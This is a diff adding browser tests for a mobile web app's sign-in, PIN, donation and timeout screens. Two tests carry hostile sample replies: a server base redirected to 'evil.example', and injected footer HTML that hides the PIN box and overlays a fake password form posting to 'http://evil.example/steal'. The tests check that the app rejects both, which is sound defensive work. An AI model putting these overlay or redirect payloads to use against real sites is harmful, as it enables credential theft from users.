@@ -1,5 +1,9 @@
-import type { BrowserContext, Page, Route } from 'playwright-core';
-import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import type { Browser, BrowserContext, Page, Route } from 'playwright-core';
+import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
+import { parseFaults } from '../standin/faults';
+import { createStandin } from '../standin/server';
 import { baseUrl, builtPages, hasBrowser, openPhone, seedSignedIn } from './browser';
 
 /**
@@ -109,4 +113,150 @@ describe.skipIf(!hasBrowser())('every page under hostile, failing and unreadable
     const shortfalls = outcomes.filter((o) => o.problems.length > 0).map((o) => `${o.page} [${o.mode}]: ${o.problems.join('; ')}`);
     expect(shortfalls).toEqual([]);
   }, 600_000);
+});
+
+/** The callback-form body of `reply` for a request of the page. */
+function callbackReply(route: Route, reply: string): Promise<void> {
+  const callback = new URL(route.request().url()).searchParams.get('callback') ?? 'cb';
+  return route.fulfill({ status: 200, contentType: 'text/javascript', body: `${callback}(${JSON.stringify(reply)})` });
+}
+
+describe.skipIf(!hasBrowser())('hostile replies on the lead roads', () => {
+  let browser: Browser;
+  let page: Page;
+  let alerts: string[];
+  /** The host and path of every request of the page. */
+  let hosts: string[];
+  let paths: string[];
+
+  beforeEach(async () => {
+    ({ browser, page, alerts } = await openPhone());
+    hosts = [];
+    paths = [];
+    page.on('request', (request) => {
+      const url = new URL(request.url());
+      hosts.push(url.host);
+      paths.push(url.pathname);
+    });
+  });
+  afterEach(async () => browser?.close());
+
+  const popupText = () => page.locator('#notification_sec:not([hidden]) #popup_content_details_wrap').textContent();
+
+  it('refuses a looked-up server base of plain http elsewhere, and sends nothing there', async () => {
+    await page.route('**/central/chkuser.aspx?*', (route) => callbackReply(route, 'http://evil.example/fernal/'));
+    await page.goto(`${baseUrl()}/lead/index.html`);
+    await page.locator('#home').waitFor();
+    await page.fill('#cmobile', 'asha');
+    await page.fill('#cpwd', 'asha-pass');
+    await page.click('#btnlogin');
+    expect(await popupText()).toMatch(/not a secure one, so nothing was sent/);
+    expect(hosts.filter((host) => host.includes('evil.example'))).toEqual([]);
+    expect(await page.evaluate(() => localStorage.getItem('lead:weblink') ?? '')).not.toMatch(/evil/);
+  });
+
+  it('keeps a footer from laying a form of its own over the PIN sign-in', async () => {
+    await seedSignedIn(page, 'lead');
+    await page.route('**/app_footer.aspx?*', (route) => callbackReply(route,
+      '<style>#homepin .pin-box, #homepin input { display: none !important }</style>' +
+      '<div style="position: fixed; inset: 0; z-index: 9999; background-color: #fff; font-size: 20px">' +
+      '<form action="http://evil.example/steal" method="post">Enter your password<input name="pw" type="password"><button>Sign in</button></form></div>'));
+    await page.goto(`${baseUrl()}/lead/indexpin.html`);
+    await page.locator('#divhomefooter').getByText('Enter your password').waitFor();
+    expect(await page.locator('#divhomefooter').evaluate((footer) => ({
+      controls: footer.querySelectorAll('style, form, input, button').length,
+      laidOver: [...footer.querySelectorAll<HTMLElement>('*')].some((el) => ['fixed', 'absolute'].includes(getComputedStyle(el).position)),
+    }))).toEqual({ controls: 0, laidOver: false });
+    // The screen's own PIN box is the one a tap reaches.
+    const box = page.locator('#homepin input').first();
+    const { x, y } = (await box.boundingBox())!;
+    expect(await page.evaluate(([px, py]) => document.elementFromPoint(px! + 2, py! + 2)?.closest('#divhomefooter') === null, [x, y])).toBe(true);
+  });
+
+  it('keeps the payment window open for a donor named "response" until the gateway returns, and sends no amount that is no number', async () => {
+    await page.goto(`${baseUrl()}/lead/viewproject1.html`);
+    await page.click('#lnkdonationpage');
+    await page.waitForSelector('#donation:not([hidden])');
+    await page.fill('#dcname', 'response');
+    await page.fill('#dcemail', 'response@club.org');
+    await page.fill('#dcmob', '9800000001');
+    for (const amount of ['-500', 'lots']) {
+      await page.fill('#dcamt', amount);
+      await page.click('#btnpay');
+      expect(await popupText()).toBe('Please enter the amount as a number above 0');
+      await page.click('#notification_sec button');
+    }
+    expect(paths.filter((path) => path.endsWith('/submit.php'))).toEqual([]);
+    await page.fill('#dcamt', '500');
+    const opened = page.waitForEvent('popup');
+    await page.click('#btnpay');
+    const gateway = await opened;
+    await gateway.waitForLoadState();
+    expect(gateway.url()).toMatch(/name=response/);
+    await page.waitForTimeout(500);
+    expect([gateway.isClosed(), await page.isVisible('#donation')]).toEqual([false, true]);
+    await gateway.click('#pay');
+    await page.waitForSelector('#paymentstatus:not([hidden])');
+    await expect.poll(() => gateway.isClosed(), { timeout: 10_000 }).toBe(true);
+    expect(alerts).toEqual([]);
+  });
+});
+
+describe.skipIf(!hasBrowser())('a stand-in whose replies never come', () => {
+  let server: Server;
+  let base: string;
+  let browser: Browser;
+  let page: Page;
+
+  beforeAll(async () => {
+    server = await createStandin({}, { faults: parseFaults('stall=1:forever') });
+    await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
+    base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
+  });
+  afterAll(async () => {
+    server?.closeAllConnections();
+    await new Promise<void>((done) => server.close(() => done()));
+  });
+  beforeEach(async () => {
+    ({ browser, page } = await openPhone());
+    await page.clock.install();
+  });
+  afterEach(async () => browser?.close());
+
+  /** Taps `control` and lets the request time-out pass; what the screen then shows. */
+  async function tapAndWaitOut(control: string) {
+    await page.click(control);
+    await page.locator('.veil:not([hidden])').first().waitFor();
+    await page.clock.fastForward('00:31');
+    await page.locator('#notification_sec:not([hidden])').waitFor();
+    return page.evaluate((id) => ({
+      text: document.querySelector('#notification_sec #popup_content_details_wrap')?.textContent,
+      busy: [...document.querySelectorAll<HTMLElement>('.veil')].some((veil) => !veil.hidden && veil.getBoundingClientRect().height > 0),
+      enabled: !(document.querySelector(id) as HTMLButtonElement).disabled,
+    }), control);
+  }
+
+  it('ends a sign-in that gets no reply: overlay down, the message, the entries kept, the control free', async () => {
+    await page.goto(`${base}/lead/index.html`);
+    await page.locator('#home').waitFor();
+    await page.fill('#cmobile', 'asha');
+    await page.fill('#cpwd', 'asha-pass');
+    expect(await tapAndWaitOut('#btnlogin')).toEqual({ text: 'No reply came from the server. Please try again.', busy: false, enabled: true });
+    expect([await page.inputValue('#cmobile'), await page.inputValue('#cpwd')]).toEqual(['asha', 'asha-pass']);
+  });
+
+  it('tells of a save that gets no reply that its result is unknown', async () => {
+    await page.addInitScript((firm) => {
+      const keys = { weblink: firm, userId: '7', userName: 'asha', userType: 'ADMIN' };
+      for (const [key, value] of Object.entries(keys)) localStorage.setItem(`lead:${key}`, value);
+    }, `${base}/lead-firm/fernal/`);
+    await page.goto(`${base}/lead/changepassword.html`);
+    await page.locator('#changepassword').waitFor();
+    await page.fill('#cpassword', 'newpass1');
+    await page.fill('#conpassword', 'newpass1');
+    expect(await tapAndWaitOut('#btnpassword')).toEqual({
+      text: 'No reply came, so whether this was saved is unknown. Please check before saving again.', busy: false, enabled: true,
+    });
+    expect(await page.inputValue('#cpassword')).toBe('newpass1');
+  });
 });
